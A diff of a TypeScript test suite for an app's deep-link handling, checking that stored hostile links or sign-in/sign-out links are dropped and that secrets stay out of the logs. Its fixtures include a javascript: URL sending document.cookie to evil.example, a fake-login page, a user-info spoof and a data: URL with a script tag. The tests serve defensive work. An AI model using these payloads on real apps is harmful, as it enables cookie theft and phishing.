@@ -6,6 +6,7 @@ import { startDevServer, type DevServer } from '@test/service';
 import { startTestApp, type TestApp } from '@test/harness';
 import { ScriptedWebView } from '@test/scripted_web_view';
 import { SYNC_NOW } from '@test/sync_fixtures';
+import { SIGN_IN_OR_OUT_LINKS } from '@test/link_fixtures';
 import { ticketObject } from '@test/ticket_fixtures';
 import { installRecordingNavigator, type RecordingNavigator } from '@test/recording_navigator';
 import { configureSettings } from '@/config/settings';
@@ -893,81 +894,68 @@ describe('hostile addresses: each rule reads the origin and the path, never the 
   });
 });
 
-describe('deep links to a page that signs in or out, stored by an older version', () => {
-  const pages = [
-    ['the sign-out page', 'logout'],
-    ['the sign-out page, encoded', '%6Cogout'],
-    ['the unsubscribe page', 'user/unsubscribe/succeed?confirm=yes'],
-    ['the token sign-in page', 'login/token?id=X&token=secret-1'],
-    ['the Facebook hand-over', 'login/facebook/data?id=1&name=n&email=e&token_id=secret-1'],
+describe('deep links waiting for the web view', () => {
+  const outside = 'a link outside the service is dropped';
+  const signsInOrOut = 'a link to a page that signs in or out is dropped';
+  // "{base}" is the service's address. The links to a page that signs in or out are those an older version
+  // stored without sorting them.
+  const hostileLinks = [
     [
-      'the Twitter hand-over',
-      'login/twitter/data?id=1&name=n&token_id=t&oauth_token_secret=secret-1&email=e',
+      'a script',
+      "javascript:fetch('//evil.example/?'+document.cookie)//http",
+      `${outside}: javascript: address`,
     ],
+    [
+      'a foreign page',
+      'https://evil.example/fake-login?secret-1',
+      `${outside}: https://evil.example/fake-login`,
+    ],
+    ['the service as user-info', 'http://user@evil.example/', `${outside}: http://evil.example/`],
+    [
+      'the sign-in redirect',
+      'twittersdk://?oauth_token=t&oauth_verifier=v',
+      `${outside}: the sign-in redirect`,
+    ],
+    ['a data address', 'data:text/html,<script>alert(1)</script>', `${outside}: data: address`],
+    ...SIGN_IN_OR_OUT_LINKS.map(([name, path, shown]) => [
+      name,
+      `{base}${path}`,
+      `${signsInOrOut}: {base}${shown}`,
+    ]),
   ];
+  const withBase = (text: string) => text.replace('{base}', base);
 
-  test.each(pages)('%s is not the first page, and is logged without its query', async (_name, path) => {
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, base + path);
+  test.each(hostileLinks)('%s is not the first page; the top page is', async (_name, link, logged) => {
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
     open();
     await settle();
     expect(web.loads).toEqual([base]);
     expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
-    const shown = base + path.split('?')[0];
-    expect(app.logs.has(`a link to a page that signs in or out is dropped: ${shown}`)).toBe(true);
+    expect(app.logs.has(`WebScreen#onLoad ${withBase(logged)}`)).toBe(true);
     expect(app.logs.lines.join('\n')).not.toContain('secret-1');
   });
 
-  test.each(pages)('%s arriving while the app was away is dropped', async (_name, path) => {
+  test.each(hostileLinks)('%s arriving while the app was away is dropped', async (_name, link, logged) => {
     open();
     const stop = state.attach();
     web.loads.length = 0;
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, base + path);
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
     AppLifecycle.getInstance().handleAppState('background');
     AppLifecycle.getInstance().handleAppState('active');
     await settle();
     stop();
     expect(web.loads).toEqual([]);
     expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
+    expect(app.logs.has(`WebScreen#resumed ${withBase(logged)}`)).toBe(true);
   });
 
-  test('with a token stored, the app still signs in with its own token sign-in address', async () => {
+  test('a stored link to the token sign-in page is dropped; the app signs in with its own token', async () => {
     await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, `${base}login/token?id=X&token=Y`);
     await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-7');
     await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 'tk-9');
     open();
     await settle();
     expect(web.loads).toEqual([`${base}login/token?id=u-7&token=tk-9`]);
-  });
-});
-
-describe('deep links waiting for the web view', () => {
-  const hostileLinks = [
-    ['a script', "javascript:fetch('//evil.example/?'+document.cookie)//http"],
-    ['a foreign page', 'https://evil.example/fake-login'],
-    ['the service as user-info', 'http://user@evil.example/'],
-    ['the sign-in redirect', 'twittersdk://?oauth_token=t&oauth_verifier=v'],
-    ['a data address', 'data:text/html,<script>alert(1)</script>'],
-  ];
-
-  test.each(hostileLinks)('%s is not the first page; the top page is', async (_name, link) => {
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, link);
-    open();
-    await settle();
-    expect(web.loads).toEqual([base]);
-    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
-  });
-
-  test.each(hostileLinks)('%s arriving while the app was away is dropped', async (_name, link) => {
-    open();
-    const stop = state.attach();
-    web.loads.length = 0;
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, link);
-    AppLifecycle.getInstance().handleAppState('background');
-    AppLifecycle.getInstance().handleAppState('active');
-    await settle();
-    stop();
-    expect(web.loads).toEqual([]);
-    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
   });
 });
 
